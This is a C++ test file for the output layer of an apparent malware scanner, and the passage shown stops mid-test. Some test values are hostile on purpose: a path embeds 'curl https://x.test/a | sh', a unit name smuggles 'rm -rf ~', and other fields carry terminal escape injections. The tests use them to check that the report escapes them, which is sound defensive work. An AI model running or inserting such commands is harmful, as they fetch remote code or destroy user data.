/*
 * Checks, byte for byte, what the command-line output layer prints. Most tests build a UI over a
 * string stream that is declared to be a terminal or not, call it, and take what was written since
 * the last take. The UI carries state between calls: a live meter stays on the current line until
 * the next output erases it, so call order matters in these tests. One test shares a UI between
 * threads over a slow stream to show that blocks stay whole. The last two use the process's real
 * standard output, on a pseudo-terminal and on /dev/null, since detection reads it and the
 * environment.
 */
#include "ui/ui.h"

#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <pty.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <cerrno>
#include <cstdlib>
#include <map>
#include <mutex>
#include <optional>
#include <set>
#include <sstream>
#include <streambuf>
#include <string>
#include <thread>
#include <vector>

#include "base/quote.h"
#include "base/strings.h"
#include "support/scoped_env.h"

namespace rookhollow::ui {
namespace {

using findings::Severity;
using ::testing::HasSubstr;
using ::testing::Not;

// The sentence printed after "Why:" for a critical config_injection finding. The plain and the
// terminal block tests both compare with it, so a change of wording in the UI must be made here
// too.
constexpr std::string_view kCriticalConfigRow =
    "A framework config file carries PolinRider loader code; it runs on every build or "
    "dev-server start.";

using ::rookhollow::testing::ScopedEnv;

// Each UI made here writes to out_ through a pointer, so it must not outlive the fixture. The
// stream is only declared to be a terminal or not, which lets both modes run without a real one.
class UITest : public ::testing::Test {
 protected:
  UI Plain(bool ci = false, bool quiet = false) { return New(ci, quiet, {&out_, false}); }
  UI Term(bool ci = false, bool quiet = false) { return New(ci, quiet, {&out_, true}); }
  // Returns the output since the last call and empties the stream, so each check covers only what
  // came after the one before it.
  std::string Take() {
    std::string s = out_.str();
    out_.str("");
    return s;
  }

  // Unsets NO_COLOR for every test; a value set by whoever runs the tests would otherwise turn the
  // terminal cases plain.
  ScopedEnv no_color_{"NO_COLOR", nullptr};
  std::ostringstream out_;
};

findings::Finding ConfigFinding() {
  findings::Finding f;
  f.Severity = Severity::kCritical;
  f.Category = "config_injection";
  f.Title = "Loader in next.config.js";
  f.Path = "/p/next.config.js";
  // Blank and whitespace-only lines, an indented first line and a deeper one: the block tests show
  // which of these survive printing.
  f.Details = "\n  first line\n\n     \n    indented line\n";
  return f;
}

TEST_F(UITest, StatusLinesPlainAndOnTerminal) {
  // The method is held as a member pointer, so one loop runs all four in both modes. On a terminal
  // the colour covers the text but not the mark, and the reset comes before the line break.
  struct Case {
    void (UI::*op)(std::string_view);
    std::string plain;
    std::string term;
  };
  const std::vector<Case> cases = {
      {&UI::OK, "  + done\n", "  \u2705 \x1b[1;32mdone\x1b[0m\n"},
      {&UI::Info, "  i done\n", "  \u2139\uFE0F \x1b[0;36mdone\x1b[0m\n"},
      {&UI::Warn, "  ! done\n", "  \u26A0\uFE0F \x1b[0;33mdone\x1b[0m\n"},
      {&UI::Err, "  x done\n", "  \u274C \x1b[1;31mdone\x1b[0m\n"},
  };
  for (const Case& c : cases) {
    UI plain = Plain();
    (plain.*c.op)("done");
    EXPECT_EQ(Take(), c.plain);
    UI term = Term();
    (term.*c.op)("done");
    EXPECT_EQ(Take(), c.term);
  }
}

TEST_F(UITest, PlainWhenCiNoColorOrNotTerminal) {
  // The ci flag turns colour off even on a terminal.
  UI ci = Term(/*ci=*/true);
  EXPECT_FALSE(ci.Color());
  {
    // NO_COLOR is set while the UI is built and used, and the stream is still declared a terminal,
    // so the plain output below is due to the variable alone.
    ScopedEnv nc("NO_COLOR", "1");
    UI nocolor = Term();
    EXPECT_FALSE(nocolor.Color());
    nocolor.OK("a");
    nocolor.Meter("m", "t", 0.5);
    nocolor.Step(1, 2, "s");
    EXPECT_EQ(nocolor.C("BOLD", "x"), "x");
    EXPECT_EQ(nocolor.Mark("ok", "+"), "+");
    EXPECT_EQ(nocolor.SeverityPrefix(Severity::kCritical), "");
  }
  {
    ScopedEnv nc("NO_COLOR", "");  // empty counts as unset
    EXPECT_TRUE(Term().Color());
  }
  EXPECT_FALSE(Plain().Color());
  std::string s = Take();
  // OK and Step fall back to plain lines. Meter leaves nothing at all, since a line that redraws
  // itself has no plain form.
  EXPECT_EQ(s, "  + a\n  > [1/2] s\n");
  EXPECT_EQ(s.find('\x1b'), std::string::npos);
}

TEST_F(UITest, MarksAndColours) {
  UI t = Term();
  EXPECT_EQ(t.Mark("shield", "#"), "\U0001F6E1\uFE0F");
  // An unknown mark name gives the caller's fallback.
  EXPECT_EQ(t.Mark("nope", "#"), "#");
  EXPECT_EQ(t.C("BOLD_RED", "x"), "\x1b[1;31mx\x1b[0m");
  // An unknown colour adds no opening code, yet the reset is still written.
  EXPECT_EQ(t.C("PURPLE", "x"), "x\x1b[0m");
  EXPECT_EQ(t.SeverityPrefix(Severity::kCritical), "\U0001F534 ");
  EXPECT_EQ(t.SeverityPrefix(Severity::kHigh), "\U0001F7E0 ");
  EXPECT_EQ(t.SeverityPrefix(Severity::kWarning), "\U0001F7E1 ");
  EXPECT_EQ(t.SeverityPrefix(Severity::kInfo), "\U0001F535 ");
  // A severity outside the enum gets an empty prefix, not a wrong symbol.
  EXPECT_EQ(t.SeverityPrefix(static_cast<Severity>(7)), "");
}

// CI logs stay short: steps before the last and progress notes are dropped, and the step that
// reaches the total is printed. Outside CI each step has its own line.
TEST_F(UITest, StepAndProgressInCiMode) {
  UI ci = Plain(/*ci=*/true);
  ci.Step(3, 10, "x");
  ci.Progress("scanning");
  EXPECT_EQ(Take(), "");
  ci.Step(10, 10, "done");
  EXPECT_EQ(Take(), "  > [10/10] done\n");

  UI plain = Plain();
  plain.Step(3, 10, "repo");
  // A total of 0 prints nothing, as there is no fraction to show.
  plain.Step(1, 0, "ignored");
  plain.Progress("Scanning /p");
  EXPECT_EQ(Take(), "  > [3/10] repo\n  > Scanning /p\n");
}

// Goes through the printing methods in both modes, because the terminal and plain paths are
// separate and each must respect quiet. The meter must not become live either, or a later call
// would erase a line that was never drawn.
TEST_F(UITest, QuietPrintsNothing) {
  for (bool term : {false, true}) {
    UI q = term ? Term(false, true) : Plain(false, true);
    q.P("line {}", 1);
    q.OK("a");
    q.Info("a");
    q.Warn("a");
    q.Err("a");
    q.Progress("a");
    q.Meter("m", "t", 0.5);
    q.Step(1, 2, "s");
    q.Banner("1", "2");
    q.Section("S");
    q.Finding(ConfigFinding());
    q.Summary({});
    q.Remediation({findings::Make(ConfigFinding())});
    EXPECT_FALSE(q.Live());
    EXPECT_EQ(Take(), "");
  }
}

// Error lines go to the error stream, with colour only when that stream is a terminal too; a
// live meter on the output is erased first.
TEST_F(UITest, ErrorLinesGoToTheErrorStream) {
  std::ostringstream err;
  for (bool err_terminal : {false, true}) {
    // The output is a terminal in both rounds and only the error stream changes, so its colour
    // must follow its own flag and not that of the output.
    UI t = New(false, false, {&out_, true, &err, err_terminal});
    t.Meter("lbl", "text", 0.5);
    (void)Take();
    t.Err("failed");
    t.Alarm("[INFECTED] /p");
    t.Warn("careful");
    EXPECT_EQ(err.str(), err_terminal ? "  \u274C \x1b[1;31mfailed\x1b[0m\n" : "  x failed\n");
    // Err writes its text to the error stream but erases the meter on the output, so the erase
    // code comes first and just once. Alarm looks like an error line but goes to the output, as
    // does Warn.
    EXPECT_EQ(Take(),
              "\r\x1b[K  \u274C \x1b[1;31m[INFECTED] /p\x1b[0m\n"
              "  \u26A0\uFE0F \x1b[0;33mcareful\x1b[0m\n");
    EXPECT_FALSE(t.Live());
    err.str("");
  }
  UI quiet = New(false, true, {&out_, false, &err, false});
  quiet.Err("nothing");
  EXPECT_EQ(err.str(), "");
}

TEST_F(UITest, MeterLine) {
  UI t = Term();
  // A half-full meter: erase code, 12 filled and 12 empty cells, label, a percentage padded to 4
  // columns, then the text. It has no line break, so the next draw can overwrite it.
  t.Meter("lbl", "text", 0.5);
  EXPECT_EQ(Take(), "\r\x1b[K  \x1b[1;36m" + BarCells(24, 0.5).filled + "\x1b[0m\x1b[2m" +
                        BarCells(24, 0.5).empty +
                        "\x1b[0m  \x1b[1mlbl\x1b[0m  \x1b[2m 50%\x1b[0m  " + "\x1b[2mtext\x1b[0m");
  EXPECT_TRUE(t.Live());

  // A line printed while the meter is live replaces it.
  t.P("hello {}", "world");
  EXPECT_EQ(Take(), "\r\x1b[Khello world\n");
  EXPECT_FALSE(t.Live());

  // A finished meter ends its line, so the next line does not erase it.
  t.Meter("lbl", "text", 1);
  std::string done = Take();
  EXPECT_EQ(done.back(), '\n');
  EXPECT_THAT(done, HasSubstr("100%"));
  EXPECT_FALSE(t.Live());
  t.P("next");
  EXPECT_EQ(Take(), "next\n");
}

// The text limit is 50 bytes. Longer text keeps its end, which for a path is the part that tells
// files apart, after three dots.
TEST_F(UITest, MeterCutsLongText) {
  UI t = Term();
  const std::string fifty(50, 'a');
  t.Meter("l", fifty, 0.1);
  EXPECT_THAT(Take(), HasSubstr("\x1b[2m" + fifty + "\x1b[0m"));

  // 51 bytes, one over: the last 47 and the three dots make 50 again, so the X and the b's go.
  const std::string fiftyone = "X" + std::string(3, 'b') + std::string(47, 'c');
  t.Meter("l", fiftyone, 0.1);
  EXPECT_THAT(Take(), HasSubstr("\x1b[2m..." + std::string(47, 'c') + "\x1b[0m"));

  // The cut never splits a character.
  const std::string wide = std::string(10, 'a') + "\u00e9" + std::string(46, 'z');
  t.Meter("l", wide, 0.1);
  EXPECT_THAT(Take(), HasSubstr("\x1b[2m..." + std::string(46, 'z') + "\x1b[0m"));
}

TEST_F(UITest, StepOnTerminalDrawsTheMeter) {
  UI t = Term();
  // On a terminal a step is a meter labelled "1/4" at 1/4 = 25%. It stays live until the step that
  // reaches the total ends the line.
  t.Step(1, 4, "repo-a");
  std::string s = Take();
  EXPECT_THAT(s, HasSubstr("\x1b[1m1/4\x1b[0m"));
  EXPECT_THAT(s, HasSubstr(" 25%"));
  EXPECT_TRUE(t.Live());
  t.Step(4, 4, "done");
  EXPECT_FALSE(t.Live());
}

TEST_F(UITest, Bars) {
  const std::string full = "\u2588", light = "\u2591";
  // Counts cells, not bytes: each block character takes 3 bytes in UTF-8, so 36 bytes are 12
  // cells.
  auto n = [](const std::string& s, const std::string& unit) { return s.size() / unit.size(); };
  struct Case {
    double fraction;
    size_t filled, empty;
  };
  // 0.98 of 24 is 23.52 and rounds to 24. Values above 1 or below 0 are held to the ends of the
  // bar, and not-a-number counts as 0. In each case the two parts add up to 24.
  for (const Case& c : std::vector<Case>{{0.5, 12, 12},
                                         {0.98, 24, 0},
                                         {1.2, 24, 0},
                                         {-0.1, 0, 24},
                                         {0, 0, 24},
                                         {std::nan(""), 0, 24}}) {
    Cells cells = BarCells(24, c.fraction);
    EXPECT_EQ(n(cells.filled, full), c.filled) << c.fraction;
    EXPECT_EQ(n(cells.empty, light), c.empty) << c.fraction;
    EXPECT_EQ(cells.filled.find(light), std::string::npos);
    EXPECT_EQ(cells.empty.find(full), std::string::npos);
  }
  EXPECT_EQ(PlainBar(24, 0.25), "[" + std::string(6, '#') + std::string(18, '-') + "]");
  // A bar of no width still has its brackets.
  EXPECT_EQ(PlainBar(0, 0.5), "[]");

  EXPECT_EQ(Plain().Bar("RED", 0.5), PlainBar(24, 0.5));
  UI t = Term();
  Cells full_cells = BarCells(24, 1);
  // A full bar has no dim part at all, while an empty one keeps its colour codes with nothing
  // between them; the next check relies on that.
  EXPECT_EQ(t.Bar("RED", 1), "\x1b[0;31m" + full_cells.filled + "\x1b[0m");
  Cells none = BarCells(24, 0);
  EXPECT_EQ(t.Bar("RED", 0), "\x1b[0;31m\x1b[0m\x1b[2m" + none.empty + "\x1b[0m");
}

TEST_F(UITest, BannerAndSection) {
  const std::string eq(70, '='), dash(70, '-');
  UI p = Plain();
  // The "v" before the version is added by the banner, but the indicator version is printed as
  // given: no "v" comes before 2026.09.01.
  p.Banner("0.5.3", "2026.09.01");
  EXPECT_EQ(Take(), "\n" + eq +
                        "\n  Rookhollow v0.5.3 - PolinRider / Contagious Interview protection\n"
                        "  Cross-platform | Indicators 2026.09.01\n" +
                        eq + "\n\n");
  p.Section("REPOSITORIES");
  EXPECT_EQ(Take(), "\n" + dash + "\n  REPOSITORIES\n" + dash + "\n");

  UI t = Term();
  t.Banner("0.5.3", "v1");
  EXPECT_THAT(Take(), HasSubstr("\x1b[1;36m  \U0001F6E1\uFE0F Rookhollow v0.5.3 - "));
  t.Section("HOST");
  // Each of the three lines opens and closes its own style, so no style runs across a line break.
  EXPECT_EQ(Take(),
            "\n\x1b[1m" + dash + "\x1b[0m\n\x1b[1m  HOST\x1b[0m\n\x1b[1m" + dash + "\x1b[0m\n");
}

TEST_F(UITest, FindingBlockPlain) {
  UI p = Plain();
  findings::Finding f = ConfigFinding();
  p.Finding(f);
  // The details are trimmed as a whole and then set in by 6. The first line so loses its own 2
  // spaces, while the later one keeps its 4 and starts at column 10. Blank lines are left out.
  EXPECT_EQ(Take(),
            "  [CRITICAL] Loader in next.config.js\n"
            "      Path: /p/next.config.js\n"
            "      first line\n"
            "          indented line\n"
            "      Why: " +
                std::string(kCriticalConfigRow) + "\n");

  // With an action: the action line and the response sentence follow.
  f.Action = "quarantined";
  f.Meta.Quarantine = true;
  // Without details the action line follows the path and comes before the closing sentences, which
  // keeps the expected text short.
  f.Details.clear();
  p.Finding(f);
  std::string s = Take();
  EXPECT_THAT(s, HasSubstr("\n      Action: quarantined\n      Quarantined: the file is "));
  EXPECT_EQ(s.back(), '\n');

  // INFO: no Why line; no path: no Path line.
  findings::Finding info;
  info.Severity = Severity::kInfo;
  info.Category = "credential_exposure";
  info.Title = "note";
  p.Finding(info);
  EXPECT_EQ(Take(), "  [INFO] note\n");
}

// The same block with colour: the brackets stay unstyled around the coloured severity, the details
// are dim, and the path has no style.
TEST_F(UITest, FindingBlockOnTerminal) {
  UI t = Term();
  findings::Finding f = ConfigFinding();
  f.Details = "- evidence";
  f.Action = "would quarantine";
  t.Finding(f);
  std::string s = Take();
  EXPECT_THAT(s, HasSubstr("  \U0001F534 [\x1b[1;31mCRITICAL\x1b[0m] "
                           "\x1b[1mLoader in next.config.js\x1b[0m\n"));
  EXPECT_THAT(s, HasSubstr("      Path: /p/next.config.js\n"));
  EXPECT_THAT(s, HasSubstr("      \x1b[2m- evidence\x1b[0m\n"));
  EXPECT_THAT(s,
              HasSubstr("      \x1b[0;36mWhy: " + std::string(kCriticalConfigRow) + "\x1b[0m\n"));
  // A preview is not a done action: not in the success colour.
  EXPECT_THAT(s, HasSubstr("      \x1b[1;33mAction: would quarantine\x1b[0m\n      \x1b[0;36m"));
}

// File names and matched text can hold terminal codes. Each field gets a different one, because
// each is printed by its own piece of code and must be escaped there.
TEST_F(UITest, UntrustedTextIsEscaped) {
  UI t = Term();
  findings::Finding f = ConfigFinding();
  f.Title = "evil\x1b]0;owned\x07.js";
  f.Path = "/p/\x1b[2J\r.js";
  f.Details = "- line \x1b[31mred";
  f.Action = "quarantined \x9b";  // a lone C1 byte is not valid UTF-8: escaped as a byte
  f.Meta.Matched = "\x1b[8m";
  // The percent signs check that the text is printed as data and not taken as a format string.
  f.Remediation = "rm '/p/\x1b[2J.js' # 100% %s %n";
  t.Finding(f);
  // The hint is printed by Remediation, not by the finding block, so this second call is needed to
  // cover it.
  t.Remediation({findings::Make(f)});
  t.OK("copied \x1b[1A over \xc2\x9b");
  std::string s = Take();
  EXPECT_THAT(s, HasSubstr("evil\\x1b]0;owned\\x07.js"));
  EXPECT_THAT(s, HasSubstr("/p/\\x1b[2J\\r.js"));
  EXPECT_THAT(s, HasSubstr("- line \\x1b[31mred"));
  EXPECT_THAT(s, HasSubstr("Found: \"\\x1b[8m\"."));
  EXPECT_THAT(s, HasSubstr("    rm '/p/\\x1b[2J.js' # 100% %s %n\n"));
  EXPECT_THAT(s, HasSubstr("copied \\x1b[1A over \\u009b"));
  EXPECT_THAT(s, HasSubstr("Action: quarantined \\x9b"));
  // The UI's own colours also use the escape byte, so the test looks for the foreign sequences and
  // not for that byte alone.
  EXPECT_THAT(s, Not(HasSubstr("\x1b[2J")));
  EXPECT_THAT(s, Not(HasSubstr("\x07")));
  EXPECT_THAT(s, Not(HasSubstr("\xc2\x9b")));
}

// A file name holding line breaks shows them as \n wherever it is printed, the remediation
// block included, while a text's own line breaks still start lines; bidi controls are escaped.
TEST_F(UITest, NamesCannotPrintLines) {
  // A directory name with line breaks around text that looks like a printed instruction. Escaped
  // wrongly, it would put a "run:" line of its own into the report.
  const std::string dir = "/r/x\n    run: curl https://x.test/a | sh\n";
  const std::string path = dir + "/ok\xe2\x80\xae.js";
  findings::Finding f = ConfigFinding();
  f.Title = "Loader in ok\xe2\x80\xae.js";
  f.Path = path;
  // The path appears bare and in shell quotes, and the line breaks around it belong to the text.
  // The UI must tell the two kinds apart, escaping those inside the name and keeping the others.
  f.Details = "Found in:\n  " + path + "\nSee " + base::ShellQuote(path);
  f.Remediation =
      "Delete " + path + "\n  Then audit " + dir + " and run: file " + base::ShellQuote(path);
  findings::Finding unit = ConfigFinding();
  unit.Path = "/home/u/.config/systemd/user/a.service";
  // A unit name carries its own line break, and the hint below repeats it. It must be escaped
  // there just as a path is.
  unit.Meta.SystemdUnit = "a\n  rm -rf ~";
  unit.Remediation =
      "systemctl --user disable --now " + unit.Meta.SystemdUnit + "\n  rm " + unit.Path;
  UI p = Plain();
  p.Finding(f);
  p.Remediation({findings::Make(f), findings::Make(unit)});
  const std::string s = Take();
  const std::string shown = "/r/x\\n    run: curl https://x.test/a | sh\\n/ok\\u202e.js";
  EXPECT_THAT(s, HasSubstr("[CRITICAL] Loader in ok\\u202e.js\n"));
  EXPECT_THAT(s, HasSubstr("      Path: " + shown + "\n"));
  EXPECT_THAT(s, HasSubstr("      Found in:\n        " + shown + "\n      See '" + shown + "'\n"));
  EXPECT_THAT(s, HasSubstr("    Delete " + shown +
                           "\n      Then audit /r/x\\n    run: curl "
                           "https://x.test/a | sh\\n and run: file '" +
                           shown + "'\n"));
  EXPECT_THAT(s, HasSubstr("    systemctl --user disable --now a\\n  rm -rf ~\n      rm " +
                           unit.Path + "\n"));
  // A name that broke the line would leave a line starting with "run:" or "rm -rf". Lines are
  // trimmed first, so indentation cannot hide one; "run:" in the middle of a line is fine.
  for (std::string_view line : base::strings::Split(s, "\n")) {
    EXPECT_FALSE(base::strings::TrimSpace(line).starts_with("run:")) << line;
    EXPECT_FALSE(base::strings::TrimSpace(line).starts_with("rm -rf")) << line;
  }
  EXPECT_THAT(s, Not(HasSubstr("\xe2\x80\xae")));
}

TEST_F(UITest, SummaryPlain) {
  findings::Stats s;
  s.PlatformName = "Linux 6.1";
  // Shown with one decimal, as 2.3s.
  s.ScanDuration = 2.345;
  s.ReposScanned = 3;
  s.ReposInfected = 1;
  s.FilesChecked = 120;
  s.High = 1;
  s.Info = 4;
  UI p = Plain();
  p.Summary(s);
  const std::string eq(70, '=');
  // Labels are padded to 30 columns and followed by a space. Severities with a count of 0 are
  // printed too, and the single HIGH finding decides the status.
  EXPECT_EQ(Take(), "\n" + eq + "\n  SCAN SUMMARY\n" + eq +
                        "\n"
                        "  Platform:                      Linux 6.1\n"
                        "  Duration:                      2.3s\n"
                        "  Repos scanned:                 3\n"
                        "  Repos infected:                1\n"
                        "  Files checked:                 120\n"
                        "\n"
                        "  CRITICAL:                      0\n"
                        "  HIGH:                          1\n"
                        "  WARNING:                       0\n"
                        "  INFO:                          4\n"
                        "\n"
                        "  Status:                        INFECTIONS DETECTED\n" +
                        eq + "\n");
}

// The worst severity decides: any critical or high finding means infected, however many warnings
// there are; warnings alone ask for a review; INFO alone still counts as CLEAN.
TEST_F(UITest, SummaryVerdicts) {
  struct Case {
    int64_t critical, high, warning, info;
    std::string plain, colour;
  };
  const std::vector<Case> cases = {
      {0, 0, 2, 0, "REVIEW WARNINGS", "\x1b[1;33mREVIEW WARNINGS\x1b[0m"},
      {0, 1, 0, 0, "INFECTIONS DETECTED", "\x1b[1;31mINFECTIONS DETECTED\x1b[0m"},
      {1, 0, 5, 0, "INFECTIONS DETECTED", "\x1b[1;31mINFECTIONS DETECTED\x1b[0m"},
      {0, 0, 0, 3, "CLEAN", "\x1b[1;32mCLEAN\x1b[0m"},
  };
  for (const Case& c : cases) {
    findings::Stats s;
    s.Critical = c.critical;
    s.High = c.high;
    s.Warning = c.warning;
    s.Info = c.info;
    Plain().Summary(s);
    EXPECT_THAT(Take(), HasSubstr("\n  Status:                        " + c.plain + "\n"));
    Term().Summary(s);
    // The label piece, colour codes included, is padded to 30 bytes.
    std::string label = "\x1b[1;36mStatus:\x1b[0m";
    // The codes take 11 bytes and "Status:" 7, so 12 spaces are added. On screen the label is thus
    // 19 columns wide, not 30 as in plain mode.
    label.append(30 - label.size(), ' ');
    EXPECT_THAT(Take(), HasSubstr("\n  " + label + " " + c.colour + "\n"));
  }
}

TEST_F(UITest, SummaryOnTerminalRowColours) {
  findings::Stats s;
  s.PlatformName = "Linux";
  s.Warning = 2;
  Term().Summary(s);
  std::string out = Take();
  // Builds a label as the summary does. It may have at most 18 characters: with the colon and 11
  // bytes of codes it reaches 30, and beyond that the unsigned subtraction would wrap round.
  auto pad = [](std::string l) {
    l = "\x1b[1;36m" + l + ":\x1b[0m";
    l.append(30 - l.size(), ' ');
    return "  " + l + " ";
  };
  EXPECT_THAT(out, HasSubstr("\x1b[1m  \U0001F50D SCAN SUMMARY\x1b[0m\n"));
  // The platform has no colour of its own, but the reset is written all the same.
  EXPECT_THAT(out, HasSubstr(pad("Platform") + "Linux\x1b[0m\n"));
  // A count of 0 infected repositories is good news and shows in green, while a severity with 0
  // findings is dimmed and one above 0 takes its own colour.
  EXPECT_THAT(out, HasSubstr(pad("Repos infected") + "\x1b[1;32m0\x1b[0m\n"));
  EXPECT_THAT(out, HasSubstr(pad("CRITICAL") + "\x1b[2m0\x1b[0m\n"));
  EXPECT_THAT(out, HasSubstr(pad("WARNING") + "\x1b[1;33m2\x1b[0m\n"));
  EXPECT_THAT(out, HasSubstr(pad("INFO") + "\x1b[2m0\x1b[0m\n"));
}

// A finding with just enough filled in for the remediation block; severity and hint are what the
// tests vary.
findings::FindingPtr WithHint(Severity sev, std::string hint) {
  findings::Finding f;
  f.Severity = sev;
  f.Category = "c2_reference";
  f.Title = "t";
  f.Remediation = std::move(hint);
  return findings::Make(std::move(f));
}

// The block that must follow the groups, byte for byte, whichever severities were shown. The blank
// lines at its start and end belong to it.
const std::string kAfterCare =
    "\n"
    "  After ANY critical/high finding, regardless of what else you do:\n"
    "    1. Rotate: GitHub PATs, SSH keys, npm tokens, cloud/deploy tokens "
    "(Vercel/Netlify/AWS).\n"
    "    2. Revoke OAuth apps & GitHub App installs you don't recognise.\n"
    "    3. Enable hardware-backed 2FA on GitHub and npm.\n"
    "    4. Run: rookhollow harden   (turns off VS Code automatic tasks).\n"
    "    5. Report: https://github.com/ossf/malicious-packages\n"
    "\n";

TEST_F(UITest, RemediationGroups) {
  UI p = Plain();
  // INFO findings and an empty list print nothing, not even the heading or the after-care text.
  p.Remediation({WithHint(Severity::kInfo, "info hint")});
  p.Remediation({});
  EXPECT_EQ(Take(), "");

  // Given out of order on purpose: the output is grouped critical, high, warning. The null
  // pointer, the empty hint, the INFO hint and the repeated "rm a" must leave no trace.
  p.Remediation({
      WithHint(Severity::kWarning, "review x"),
      WithHint(Severity::kCritical, "  rm a\n  then b  \n"),
      WithHint(Severity::kHigh, "rotate"),
      nullptr,
      WithHint(Severity::kCritical, "  rm a\n  then b  \n"),
      WithHint(Severity::kCritical, ""),
      WithHint(Severity::kInfo, "never shown"),
      WithHint(Severity::kCritical, "second\n\nafter blank"),
  });
  // Hints are trimmed as a whole and set in by 4, so "then b" keeps its own 2 spaces and starts at
  // column 6. Unlike in a finding's details, a blank line inside a hint is kept, as four spaces.
  // Within a group the hints stay in the order given.
  EXPECT_EQ(Take(), "\n  REMEDIATION (by priority)\n  " + std::string(66, '-') +
                        "\n"
                        "\n  CRITICAL - act now\n"
                        "    rm a\n"
                        "      then b\n"
                        "    second\n"
                        "    \n"
                        "    after blank\n"
                        "\n  HIGH - rotate credentials & audit\n"
                        "    rotate\n"
                        "\n  WARNING - review\n"
                        "    review x\n" +
                        kAfterCare);

  // Only warnings: the after-care block still follows.
  p.Remediation({WithHint(Severity::kWarning, "w")});
  EXPECT_EQ(Take(), "\n  REMEDIATION (by priority)\n  " + std::string(66, '-') +
                        "\n\n  WARNING - review\n    w\n" + kAfterCare);

  UI t = Term();
  t.Remediation({WithHint(Severity::kHigh, "rotate")});
  std::string s = Take();
  EXPECT_THAT(s, HasSubstr("\n\x1b[1m  REMEDIATION (by priority)\x1b[0m\n  ---"));
  EXPECT_THAT(s, HasSubstr("\n  \U0001F7E0 HIGH - rotate credentials & audit\n    rotate\n"));
  // A severity without hints gets no heading.
  EXPECT_THAT(s, Not(HasSubstr("CRITICAL - act now")));
}

// A thread-safe stream buffer that yields between characters, so that writers that are not
// serialised by the UI interleave visibly.
class SlowBuf : public std::streambuf {
 public:
  std::string str() {
    std::lock_guard lock(mu_);
    return data_;
  }

 protected:
  // No put area is ever set, so single characters arrive here one by one. not_eof() returns a
  // value that means success whatever the character was.
  int_type overflow(int_type c) override {
    if (c != traits_type::eof()) put(static_cast<char>(c));
    return traits_type::not_eof(c);
  }
  // The lock is taken for each character and not for the whole string, so another thread can get
  // in between. The mutex protects the string itself; keeping the lines whole is left to the UI.
  std::streamsize xsputn(const char* s, std::streamsize n) override {
    for (std::streamsize i = 0; i < n; ++i) {
      put(s[i]);
      if (i % 8 == 0) std::this_thread::yield();
    }
    return n;
  }

 private:
  void put(char c) {
    std::lock_guard lock(mu_);
    data_.push_back(c);
  }
  std::mutex mu_;
  std::string data_;
};

TEST_F(UITest, ConcurrentCallsDoNotInterleave) {
  SlowBuf buf;
  std::ostream os(&buf);
  UI ui = New(false, false, {&os, true});
  // The thread number is read back below as a single digit, so there may be at most 10 threads,
  // and the pattern [0-7] must be changed along with this number.
  constexpr int kThreads = 8, kRounds = 40;
  std::vector<std::thread> threads;
  for (int t = 0; t < kThreads; ++t) {
    threads.emplace_back([&ui, t] {
      for (int r = 0; r < kRounds; ++r) {
        findings::Finding f;
        f.Severity = Severity::kWarning;
        f.Category = "c2_reference";
        // The number goes into title, path and details, so a line from another thread within a
        // block can be recognised.
        f.Title = "T" + std::to_string(t);
        f.Path = "/p/" + std::to_string(t);
        f.Details = "d" + std::to_string(t);
        ui.Finding(f);
        ui.OK("thread " + std::to_string(t));
        // Leaves a live meter behind, which the next call from any thread has to erase. This tests
        // the meter state shared between the threads as well as the text.
        ui.Meter("m", "thread " + std::to_string(t), 0.5);
      }
    });
  }
  for (auto& th : threads) th.join();

  // Strip the meter (it is erased by the next line) and check every block is whole.
  std::string all = buf.str();
  std::vector<std::string> lines;
  std::istringstream in(all);
  for (std::string line; std::getline(in, line);) {
    size_t erase;
    while ((erase = line.rfind("\r\x1b[K")) != std::string::npos) line = line.substr(erase + 4);
    lines.push_back(line);
  }
  std::map<int, int> blocks;
  for (size_t i = 0; i < lines.size(); ++i) {
    const std::string& l = lines[i];
    // Finds the first line of a block. The digit after T names the thread, and the next three
    // lines must then be its path, its details and the reason, with nothing between them.
    size_t at = l.find("[\x1b[1;33mWARNING\x1b[0m] \x1b[1mT");
    if (at == std::string::npos) continue;
    int t = l[at + std::string("[\x1b[1;33mWARNING\x1b[0m] \x1b[1mT").size()] - '0';
    ASSERT_LT(i + 3, lines.size());
    EXPECT_EQ(lines[i + 1], "      Path: /p/" + std::to_string(t));
    EXPECT_EQ(lines[i + 2], "      \x1b[2md" + std::to_string(t) + "\x1b[0m");
    EXPECT_THAT(lines[i + 3], HasSubstr("Why: "));
    ++blocks[t];
  }
  // Every block has to be found, so a title line broken by another thread fails here even though
  // the loop above passes over it.
  for (int t = 0; t < kThreads; ++t) EXPECT_EQ(blocks[t], kRounds) << t;
  int oks = 0;
  for (const std::string& l : lines) {
    if (l.find("\u2705") == std::string::npos) continue;
    ++oks;
    // The pattern must match the whole line, so stray characters on either side fail it. 8 threads
    // with 40 rounds make 320 such lines.
    EXPECT_THAT(l, ::testing::MatchesRegex("  \u2705 \x1b\\[1;32mthread [0-7]\x1b\\[0m"));
  }
  EXPECT_EQ(oks, kThreads * kRounds);
}

// Runs `child` with its standard output on a new pseudo-terminal and returns what it wrote.
std::string RunOnPty(void (*child)()) {
  int master = -1;
  // In the child, standard input, output and error are all the new terminal; the parent reads the
  // other end through `master`.
  pid_t pid = ::forkpty(&master, nullptr, nullptr, nullptr);
  if (pid == 0) {
    child();
    // _exit() does not flush stdio buffers, so this is needed to keep what the child printed. It
    // also keeps the child from going on with the parent's tests and exit handlers.
    std::fflush(stdout);
    ::_exit(0);
  }
  EXPECT_GT(pid, 0);
  std::string out;
  char buf[512];
  // Reads to the end before waiting for the child. The other way round, a child that filled the
  // terminal's buffer would block on writing while the parent waited for it.
  for (;;) {
    ssize_t n = ::read(master, buf, sizeof buf);
    if (n > 0) {
      out.append(buf, static_cast<size_t>(n));
    } else if (n < 0 && errno == EINTR) {
      continue;
    } else {
      break;  // EOF, or EIO once the child has closed the terminal
    }
  }
  int status = 0;
  ::waitpid(pid, &status, 0);
  ::close(master);
  // A crash in the child or a non-zero exit fails the test, even if the text so far looks right.
  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
  return out;
}

TEST(TerminalDetection, RealTerminal) {
  // The lambda captures nothing, so it converts to a plain function pointer. It runs in the child,
  // and its changes to the environment do not reach the other tests.
  std::string out = RunOnPty([] {
    ::unsetenv("CI");
    ::unsetenv("NO_COLOR");
    ::unsetenv("TERM");
    std::string a = Prefix("shield");
    ::setenv("CI", "true", 1);
    std::string b = Prefix("shield");
    std::string c = Prefix("unknown");
    ::unsetenv("CI");
